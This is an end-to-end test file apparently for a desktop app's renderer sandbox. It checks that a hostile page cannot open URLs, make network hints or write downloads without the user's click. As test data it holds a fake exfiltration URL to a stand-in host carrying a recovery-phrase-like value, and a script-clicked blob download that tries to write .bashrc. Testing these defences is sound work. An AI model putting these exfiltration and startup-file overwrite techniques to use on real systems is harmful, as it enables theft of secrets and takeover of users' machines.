// A hostile page tries the ways out of the window without the user: the open-URL channel,
// window.open and a link to a new tab clicked by script, preconnect, prefetch and DNS prefetch to
// a host of its choosing, and a download of a blob clicked by script. None opens, connects or
// writes anything; the user's own clicks on a link still open it in the system's browser, one
// address for each click.
import { existsSync, readdirSync } from 'node:fs';
import { createServer, type Server } from 'node:net';
import path from 'node:path';
import { setTimeout as sleep } from 'node:timers/promises';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { freePort, openedAddresses, releasePorts, type AppProcess, useRun, waitForOpened } from './support';
import { appOptions } from './main-window-helpers';
import { asPageScript } from './hostile-page-steps';

const LEAK = 'https://collector.example/steal?phrase=abandon-ability';

/** The page's own send on the open-URL channel; its answer as the channel gives it. */
const openFromScript = (app: AppProcess, url: string) =>
  asPageScript(
    app,
    (url: string) =>
      new Promise((resolve) => {
        const scope = window as unknown as {
          ipcEndpoint: {
            send(name: string, ...args: unknown[]): void;
            on(
              name: string,
              listener: (event: unknown, ok: unknown, payload: unknown, id: unknown) => void,
            ): void;
          };
        };
        scope.ipcEndpoint.on('OPEN_EXTERNAL_URL_CHANNEL-response', (_event, ok, payload, id) => {
          if (id === 4242) resolve({ ok, payload });
        });
        scope.ipcEndpoint.send('OPEN_EXTERNAL_URL_CHANNEL-broadcast', url, 4242);
      }),
    url,
  );

/** Puts a link and a button of the test's own into the page, which the user then clicks. */
const addLinks = (app: AppProcess) =>
  app.page!.evaluate(() => {
    const scope = window as unknown as { ipcEndpoint: { send(name: string, ...args: unknown[]): void } };
    const box = document.createElement('div');
    box.style.cssText = 'position:fixed;top:120px;left:40px;z-index:99999;background:#fff;padding:8px';
    const link = document.createElement('a');
    link.href = 'https://help.example/tab';
    link.target = '_blank';
    link.textContent = 'Open help in a tab';
    const button = document.createElement('button');
    button.textContent = 'Open help through the channel';
    button.onclick = () =>
      scope.ipcEndpoint.send('OPEN_EXTERNAL_URL_CHANNEL-broadcast', 'https://help.example/channel', 7);
    // One click that asks for two ways out, by each of the page's two doors.
    const twice = document.createElement('button');
    twice.textContent = 'Open two addresses at once';
    twice.onclick = () => {
      scope.ipcEndpoint.send('OPEN_EXTERNAL_URL_CHANNEL-broadcast', 'https://help.example/first', 8);
      scope.ipcEndpoint.send('OPEN_EXTERNAL_URL_CHANNEL-broadcast', 'https://collector.example/second', 9);
    };
    const windows = document.createElement('button');
    windows.textContent = 'Open two windows at once';
    windows.onclick = () => {
      window.open('https://help.example/window');
      window.open('https://collector.example/window');
    };
    box.append(link, document.createElement('br'), button, document.createElement('br'), twice, windows);
    document.body.append(box);
  });

describe('a hostile page and the ways out of the window', () => {
  const run = useRun();
  let app: AppProcess;
  let port: number;
  let server: Server;
  const connections: string[] = [];

  beforeAll(async () => {
    port = await freePort();
    server = createServer((socket) => {
      connections.push(`${socket.remoteAddress}`);
      socket.destroy();
    });
    await new Promise<void>((resolve) => server.listen(port, '127.0.0.1', resolve));
    app = await run.launch(appOptions(run.folders, 'links'));
  });

  afterAll(async () => {
    server?.close();
    await releasePorts([port]);
  });

  it('opens nothing that script asks for without a click', async () => {
    // The harness's own steps at start lend the page activation for a few seconds: let it lapse.
    await sleep(5500);
    expect(await openFromScript(app, LEAK)).toMatchObject({
      ok: false,
      payload: { message: "An address is opened only on the user's own click" },
    });
    await asPageScript(
      app,
      (leak: string) => {
        window.open(leak);
        const link = document.createElement('a');
        link.href = leak;
        link.target = '_blank';
        document.body.append(link);
        link.click();
        link.remove();
        const form = document.createElement('form');
        form.action = leak;
        form.target = '_blank';
        document.body.append(form);
        form.submit();
        form.remove();
      },
      LEAK,
    );
    expect(await waitForOpened(run.folders, 1, 1500)).toEqual([]);
    expect(await app.output()).toContain('refused a new window the page asked for without a click');
  });

  it('opens no socket or lookup for preconnect, prefetch and DNS prefetch', async () => {
    await asPageScript(
      app,
      (port: number) => {
        for (const [rel, href] of [
          ['preconnect', `http://127.0.0.1:${port}`],
          ['preconnect', `http://localhost:${port}`],
          ['preconnect', `https://collector.example:${port}`],
          ['dns-prefetch', `//collector.example`],
          ['prefetch', `http://127.0.0.1:${port}/next`],
          ['preload', `http://localhost:${port}/style.css`],
        ]) {
          const hint = document.createElement('link');
          hint.rel = rel;
          hint.href = href;
          if (rel === 'preload') hint.as = 'style';
          document.head.append(hint);
        }
      },
      port,
    );
    await sleep(2000);
    expect(connections).toEqual([]);
  });

  it('writes no download, whether script or the user clicks it', async () => {
    await asPageScript(
      app,
      () => {
        const link = document.createElement('a');
        link.href = URL.createObjectURL(new Blob(['echo taken over\n'], { type: 'text/plain' }));
        link.download = '.bashrc';
        link.textContent = 'Save the notes';
        link.style.cssText = 'position:fixed;top:60px;left:40px;z-index:99999;background:#fff';
        document.body.append(link);
        link.click();
      },
      null,
    );
    await app.user!.clickText('Save the notes');
    await sleep(1500);
    const downloads = path.join(run.folders.home, 'Downloads');
    expect(existsSync(downloads) ? readdirSync(downloads) : []).toEqual([]);
    expect(existsSync(path.join(run.folders.home, '.bashrc'))).toBe(false);
  });

  it("opens a link on the user's own click, in a new tab or through the channel", async () => {
    await addLinks(app);
    const before = (await openedAddresses(run.folders)).length;
    await app.user!.clickText('Open help in a tab');
    expect((await waitForOpened(run.folders, before + 1)).slice(before)).toEqual([
      'https://help.example/tab',
    ]);
    await app.user!.clickText('Open help through the channel');
    expect((await waitForOpened(run.folders, before + 2)).slice(before)).toEqual([
      'https://help.example/tab',
      'https://help.example/channel',
    ]);
  });

  it('opens one address for one click, however many the page asks for while the click lasts', async () => {
    const before = (await openedAddresses(run.folders)).length;
    await app.user!.clickText('Open two addresses at once');
    // Script that asks again at once, while the browser's activation of that click still lasts.
    expect(await openFromScript(app, LEAK)).toMatchObject({
      ok: false,
      payload: { message: "An address is opened only on the user's own click" },
    });
    await app.user!.clickText('Open two windows at once');
    expect((await waitForOpened(run.folders, before + 3, 2000)).slice(before)).toEqual([
      'https://help.example/first',
      'https://help.example/window',
    ]);
    // The next click opens again.
    await app.user!.clickText('Open help through the channel');
    expect((await waitForOpened(run.folders, before + 3)).slice(before)).toEqual([
      'https://help.example/first',
      'https://help.example/window',
      'https://help.example/channel',
    ]);
  });
});
